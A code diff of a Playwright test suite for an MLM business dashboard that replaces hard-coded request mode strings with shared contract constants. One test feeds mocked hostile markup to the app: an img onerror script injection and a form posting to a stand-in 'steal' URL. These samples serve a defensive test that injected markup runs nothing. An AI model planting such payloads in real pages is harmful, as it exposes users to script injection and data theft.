@@ -1,9 +1,10 @@
+import { home } from '../../contract';
 import type { Page } from '@playwright/test';
-import { expect, test, type Script } from '../fixtures';
+import { expect, test, type Script, matchOf, procOf } from '../fixtures';
 import { toastTexts } from './homeScript';
 
-const COMPOSED = { procName: 'MLMDashboard', mode: 'BindDashboard' };
-const DEFINITION = { procName: 'MLMDashboard', mode: 'GetTableData' };
+const COMPOSED = matchOf(home.mlmDashboard.composed);
+const DEFINITION = matchOf(home.mlmDashboard.reportDefinition);
 
 async function openBusinessDashboard(
   page: Page,
@@ -16,8 +17,12 @@ async function openBusinessDashboard(
 
 const rowQueries = (script: Script) =>
   script
-    .requests({ procName: 'MLMDashboard' })
-    .filter((r) => r.mode !== 'BindDashboard' && r.mode !== 'GetTableData');
+    .requests(procOf(home.mlmDashboard.composed))
+    .filter(
+      (r) =>
+        r.mode !== home.mlmDashboard.composed.mode &&
+        r.mode !== home.mlmDashboard.reportDefinition.mode,
+    );
 
 test('a report card opens its report: filters in place before the first row query, which carries them', async ({
   page,
@@ -28,14 +33,14 @@ test('a report card opens its report: filters in place before the first row quer
   await openBusinessDashboard(page, app);
   expect(script.requests(COMPOSED)[0]?.para).toEqual({
     ClientId: '1001',
-    ActionMode: 'BindDashboard',
+    ActionMode: home.mlmDashboard.composed.mode,
   });
   await page.locator('.mlm-card', { hasText: 'Level Income' }).click();
   await expect.poll(() => app.curPage()).toBe('Reports');
   expect(await page.evaluate(() => localStorage.getItem('ReportType'))).toBe('2');
   await expect
     .poll(() => script.requests(DEFINITION)[0]?.para)
-    .toEqual({ Id: '2', ActionMode: 'GetTableData' });
+    .toEqual({ Id: '2', ActionMode: home.mlmDashboard.reportDefinition.mode });
   // Before the first answer the table has the single empty header.
   await expect(page.locator('.report-card th')).toHaveText(['No record found!!']);
 
@@ -50,7 +55,7 @@ test('a report card opens its report: filters in place before the first row quer
       ToDate: to,
       Level: '0',
       SortOrder: 'DESC',
-      ActionMode: 'LevelIncomeReport',
+      ActionMode: home.reportRows.levelIncome.mode,
       ClientId: '1001',
     }),
   );
@@ -130,7 +135,7 @@ test('hostile service markup runs nothing, while report cards still open their r
   script.on(DEFINITION, {
     json: [
       {
-        ActionMode: 'TeamStakingReport',
+        ActionMode: home.reportRows.teamStaking.mode,
         PageHead: '<b>Team</b><img src=y onerror="document.title=\'hacked\'">',
         BindFilters:
           '<form action="https://example.com/steal"><input id="FromDate" name="FromDate" value="01-Jan-2000">' +
